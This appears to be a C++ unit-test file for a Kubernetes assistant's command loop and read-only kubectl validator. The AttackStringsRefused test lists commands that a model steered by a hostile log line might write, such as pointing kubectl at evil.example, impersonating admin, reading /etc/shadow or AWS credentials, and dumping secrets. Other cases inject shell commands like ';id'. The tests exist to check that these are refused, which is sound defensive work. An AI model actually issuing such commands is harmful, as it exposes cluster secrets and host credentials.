/*
 * Tests the path a model reply takes through the assistant: command lines are extracted from the
 * text, checked against the read-only rules, run, and folded into one message for the next round.
 * The helpers are called directly on fixed strings, with exact texts expected for most results.
 * The loop that joins them is driven by lambdas in place of the provider and the command runner;
 * these record what they were given, so the tests can check the conversation as well as the final
 * result.
 */
#include "assistant/chat.h"

#include <gtest/gtest.h>

#include "platform/base/strings.h"

namespace bf::assistant {
namespace {

TEST(ExtractExecLines, Shapes) {
  // Bullets may be stacked ("- * exec:"), the keyword matches in any case, and the space after the
  // colon is optional. Backticks around a command are stripped, so the second line, with nothing
  // between them, yields no entry. "not EXEC: x" is skipped because other text comes before the
  // keyword.
  EXPECT_EQ(extractExecLines("[-] a\n - exec: `kubectl get pods -n x`\n* EXEC:  `` \nExEc:kubectl\n"
                             "  * EXEC: top nodes\nnot EXEC: x\n- * exec: get ns"),
            (std::vector<std::string>{"kubectl get pods -n x", "kubectl", "top nodes", "get ns"}));
  EXPECT_TRUE(extractExecLines("[+] all good\n[-] nothing to run").empty());
}

TEST(CheckReadOnlyCommand, PartRules) {
  struct Case {
    const char* line;
    std::string error;  // empty: allowed
  };
  // Only the leading "kubectl" is optional: a bare "kubectl" and a blank line give the same error.
  // A metacharacter error quotes the whole argument, so "get pods;id" reports "pods;id".
  // "kubectlget pods" passes, which shows that the prefix needs no space after it.
  const Case cases[] = {
      {"kubectl", "empty kubectl command"},
      {"   ", "empty kubectl command"},
      {"kubectl get pods | grep x", "disallowed shell metacharacter in argument: \"|\""},
      {"get pods;id", "disallowed shell metacharacter in argument: \"pods;id\""},
      {"get $(id)", "disallowed shell metacharacter in argument: \"$(id)\""},
      {"kubectl delete pod x",
       "verb \"delete\" is not permitted - only read-only verbs are allowed (logs, describe, get, "
       "top, events, explain, version, cluster-info, api-resources, api-versions, auth can-i)"},
      {"kubectl auth whoami", "only `kubectl auth can-i` is permitted"},
      {"kubectl auth", "only `kubectl auth can-i` is permitted"},
      {"kubectl auth can-i list pods", ""},
      {"kubectl GET pods", ""},
      {"kubectlget pods", ""},
  };
  for (const auto& c : cases) {
    auto r = checkReadOnlyCommand(c.line);
    if (c.error.empty()) {
      EXPECT_TRUE(r.ok()) << c.line << ": " << (r ? "" : r.error().text);
    } else {
      // Stops the test here if a line is accepted, because the next check reads the error, which
      // only a refused result holds.
      ASSERT_FALSE(r.ok()) << c.line;
      EXPECT_EQ(r.error().text, c.error) << c.line;
    }
  }
  // The result is the argument list without "kubectl". Runs of spaces and tabs separate arguments,
  // and the verb keeps its spelling ("GET") although it is matched without regard to case.
  EXPECT_EQ(*checkReadOnlyCommand("  kubectl GET  pods\t-n x "),
            (std::vector<std::string>{"GET", "pods", "-n", "x"}));
}

// What a model steered by a hostile log line might write. None may start a process.
TEST(CheckReadOnlyCommand, AttackStringsRefused) {
  // The same few rules are tried in many spellings: value attached or separate, underscores for
  // dashes, upper case, and short flags bundled as in "-Af" or "-pf". Resource names vary too,
  // with a version suffix, a comma list or a slash. The last entry puts a flag after a newline, so
  // a line break must not hide it.
  const char* attacks[] = {
      "get pods -s https://evil.example",
      "get pods -shttps://evil.example",
      "get pods -s=https://evil.example",
      "get pods --server https://evil.example",
      "get pods --server=https://evil.example",
      "get pods --kubeconfig=/tmp/other",
      "get pods --kubeconfig /tmp/other",
      "get pods --context=prod",
      "get pods --cluster prod",
      "get pods --user=admin",
      "get pods --token=abc",
      "get pods --as=system:admin",
      "get pods --as-group=system:masters",
      "get pods --as_group=system:masters",
      "get pods --as-uid=0",
      "get pods --as-user-extra=reason=x",
      "get pods --username=a",
      "get pods --password=b",
      "get pods --certificate-authority=/etc/ca.pem",
      "get pods --client-certificate=/home/u/.kube/c.pem",
      "get pods --client-key=/home/u/.kube/k.pem",
      "get pods --client_key=/home/u/.kube/k.pem",
      "get pods --insecure-skip-tls-verify",
      "get pods --insecure-skip-tls-verify=true",
      "get pods --tls-server-name=evil",
      "get pods --cache-dir=/tmp/x",
      "get -f /etc/passwd",
      "get --filename=/etc/passwd",
      "get -f/etc/passwd",
      "get -k ./overlay",
      "get --kustomize=./overlay",
      "get --raw /api/v1/namespaces/default/secrets",
      "get --raw=/api/v1/namespaces/default/secrets",
      "get --RAW=/api",
      "get -Af x",
      "get -As https://evil",
      "get secret",
      "get secrets -A",
      "get Secrets",
      "get SECRET/db-pass -o yaml",
      "get secrets.v1",
      "get secret.v1.",
      "get pods,secrets",
      "get configmaps,Secret/x",
      "describe secret db-pass",
      "describe secrets",
      "get pods --watch",
      "get pods -w",
      "get pods -Aw",
      "get pods --watch-only",
      "get pods --watch=true",
      "logs -f web",
      "logs web --follow",
      "logs web -pf",
      "events -w",
      "cluster-info dump",
      "cluster-info DUMP --output-directory=/tmp/x",
      "get pods -o go-template-file=/home/u/.aws/credentials",
      "get pods -ojsonpath-file=/etc/shadow",
      "get pods --output=custom-columns-file=/etc/passwd",
      "get pods --output jsonpath-file=/etc/passwd",
      "get pods --profile=cpu --profile-output=/home/u/.bashrc",
      "exec web -- sh",
      "port-forward web 80",
      "proxy",
      "attach web",
      "cp web:/etc/passwd /tmp/x",
      "debug web",
      "apply -f x.yaml",
      "-s https://evil get pods",
      "--kubeconfig=/x get pods",
      "auth can-i --list --as=system:admin",
      "get pods\n--server=x",
  };
  for (const char* a : attacks) {
    auto r = checkReadOnlyCommand(a);
    // Only the refusal is checked, not its text, so an entry may move from one rule to another
    // without breaking this test.
    EXPECT_FALSE(r.ok()) << a;
  }
}

TEST(CheckReadOnlyCommand, OrdinaryReadsPass) {
  // Several of these sit close to a refused form. "-nsecrets" names a namespace: its letters after
  // n are a value, not bundled flags such as -s, and not a resource. "auth can-i get secrets" only
  // asks about a permission. "-p" is fine on logs where "-f" is not, and the characters in
  // "{.items[*].metadata.name}" and "!=" must not count as shell metacharacters.
  const char* reads[] = {
      "kubectl get all -A",
      "kubectl get pods -n shop --sort-by=.status.startTime",
      "get events -n shop --sort-by=.lastTimestamp",
      "get pods --field-selector=status.phase!=Running -A",
      "logs web-1 -n shop --tail=100",
      "logs web-1 -n shop -c app --previous --tail=50",
      "logs web-1 -p -n shop",
      "describe pod web-1 -n shop",
      "describe nodes",
      "top pods -A",
      "top nodes",
      "events -n shop",
      "get pods -o wide",
      "get deploy web -o yaml",
      "get pods -o jsonpath={.items[*].metadata.name}",
      "get pods -nsecrets",
      "get pods --namespace secrets",
      "explain pods.spec",
      "version",
      "cluster-info",
      "api-resources",
      "api-versions",
      "auth can-i get secrets",
      "get configmaps -n kube-system",
  };
  for (const char* a : reads) {
    auto r = checkReadOnlyCommand(a);
    EXPECT_TRUE(r.ok()) << a << ": " << (r ? "" : r.error().text);
  }
}

TEST(CapOutput, SixThousandBytes) {
  // Exactly 6000 bytes is still within the limit and gets no notice. The notice comes on top of
  // the 6000 bytes kept, so capped text is slightly longer than the limit.
  EXPECT_EQ(capOutput(std::string(6000, 'x')), std::string(6000, 'x'));
  EXPECT_EQ(capOutput(std::string(10000, 'x')),
            std::string(6000, 'x') + "\n... (truncated to 6000 bytes)");
}

TEST(ToolMessage, Layout) {
  std::vector<std::string> cmds = {" kubectl get pods -n x ", "get pods | grep y", "logs a"};
  // Results pair with commands by index. Between them they cover output alone, an error alone, and
  // an error with partial output.
  std::vector<CommandResult> res = {{"NAME\nweb\n\n", std::nullopt},
                                    {"", "disallowed shell metacharacter in argument: \"|\""},
                                    {"partial out\n", "Error from server: boom"}};
  // Each command is trimmed and shown with one "kubectl" prefix, whether or not it was written
  // with it. An error goes before any output. Output ending in one newline or in two is followed
  // by the same single blank line.
  EXPECT_EQ(toolMessage(cmds, res),
            std::string(kToolHeader) +
                "\n\n$ kubectl get pods -n x\nNAME\nweb\n\n"
                "$ kubectl get pods | grep y\n(error) disallowed shell metacharacter in argument: "
                "\"|\"\n\n"
                "$ kubectl logs a\n(error) Error from server: boom\npartial out\n\n");
}

TEST(ChatLoop, RoundsAndFinalAnswer) {
  int calls = 0;
  std::vector<std::vector<ChatTurn>> seen;
  std::vector<std::string> ran;
  // Records each command as the loop passes it on. The output has no final newline, so the blank
  // line expected after it further down must come from the message layout.
  auto run = [&](const std::string& c) {
    ran.push_back(c);
    return CommandResult{"out of " + c, std::nullopt};
  };

  // A first reply without commands is the answer; the model is asked once.
  auto direct = [&](const std::vector<ChatTurn>& t) {
    calls++;
    seen.push_back(t);
    return ProviderResult{"[+] fine", 200, std::nullopt};
  };
  auto r = runChatLoop(direct, run, {{"user", "q"}});
  EXPECT_TRUE(r.ok());
  EXPECT_EQ(r.text, "[+] fine");
  EXPECT_EQ(calls, 1);
  EXPECT_TRUE(ran.empty());

  // One command round, then the answer; the model sees its own reply and the results.
  calls = 0;
  seen.clear();
  auto oneRound = [&](const std::vector<ChatTurn>& t) {
    calls++;
    seen.push_back(t);
    // The reply mixes a command with answer text. The command wins: the round goes on, and the
    // whole reply is kept as the model's turn.
    if (calls == 1) return ProviderResult{"EXEC: kubectl get pods\n[-] mixed", 200, std::nullopt};
    return ProviderResult{"[!] broken", 200, std::nullopt};
  };
  r = runChatLoop(oneRound, run, {{"user", "q"}});
  EXPECT_EQ(r.text, "[!] broken");
  ASSERT_EQ(seen.size(), 2u);
  // The second request holds the question, the model's reply and the tool message, the last under
  // the role "user".
  ASSERT_EQ(seen[1].size(), 3u);
  EXPECT_EQ(seen[1][1].role, "model");
  EXPECT_EQ(seen[1][1].text, "EXEC: kubectl get pods\n[-] mixed");
  EXPECT_EQ(seen[1][2].role, "user");
  EXPECT_EQ(seen[1][2].text,
            std::string(kToolHeader) + "\n\n$ kubectl get pods\nout of kubectl get pods\n\n");

  // Three command replies in a row end the loop.
  calls = 0;
  // Never gives a final answer, so only the round limit can end the loop: the third reply is the
  // last one asked for, and the result is a 502.
  auto always = [&](const std::vector<ChatTurn>&) {
    calls++;
    return ProviderResult{"EXEC: get ns", 200, std::nullopt};
  };
  r = runChatLoop(always, run, {{"user", "q"}});
  EXPECT_EQ(calls, 3);
  EXPECT_EQ(r.status, 502);
  EXPECT_EQ(*r.error, "exceeded max tool-use rounds (3) without a final answer");

  // A provider failure ends it at once with its status.
  auto failing = [&](const std::vector<ChatTurn>&) {
    return ProviderResult{"", 400, std::string(kNoKeyText)};
  };
  r = runChatLoop(failing, run, {{"user", "q"}});
  EXPECT_EQ(r.status, 400);
  EXPECT_EQ(*r.error, kNoKeyText);
}

TEST(ChatLoop, AtMostTenCommandsARound) {
  std::vector<std::string> ran;
  auto run = [&](const std::string& c) {
    ran.push_back(c);
    return CommandResult{"ok\n", std::nullopt};
  };
  std::string reply;
  // Twelve commands, two over the limit for one round.
  for (int i = 1; i <= 12; i++) reply += "EXEC: kubectl get pod p" + std::to_string(i) + "\n";
  std::vector<std::vector<ChatTurn>> seen;
  auto ask = [&](const std::vector<ChatTurn>& t) {
    seen.push_back(t);
    // The turn list is stored before its size is tested, so size 1 means the first request.
    return seen.size() == 1 ? ProviderResult{reply, 200, std::nullopt}
                            : ProviderResult{"[+] done", 200, std::nullopt};
  };
  auto r = runChatLoop(ask, run, {{"user", "q"}});
  ASSERT_TRUE(r.ok());
  ASSERT_EQ(ran.size(), 10u);
  EXPECT_EQ(ran.back(), "kubectl get pod p10");
  // Second request, third turn: the tool message. Commands 11 and 12 are not run but are still
  // listed with an error, so the model learns which ones were dropped.
  const std::string tool = seen.at(1).at(2).text;
  EXPECT_NE(tool.find("$ kubectl get pod p10\nok\n\n$ kubectl get pod p11\n(error) not run: too "
                      "many commands in one round\n\n$ kubectl get pod p12\n(error) not run: too "
                      "many commands in one round\n\n"),
            std::string::npos)
      << tool;
}

TEST(SystemPrompt, SnapshotsAppended) {
  // With both snapshots empty, no heading is added and the prompt is the instructions alone.
  EXPECT_EQ(buildSystemPrompt("", ""), instructionText());
  EXPECT_EQ(buildSystemPrompt("C", "P"),
            instructionText() + "\n\nCurrent cluster snapshot:\nC\n\nCurrent pod snapshot:\nP");
  EXPECT_TRUE(startsWith(instructionText(), "OUTPUT FORMAT"));
}

}  // namespace
}  // namespace bf::assistant
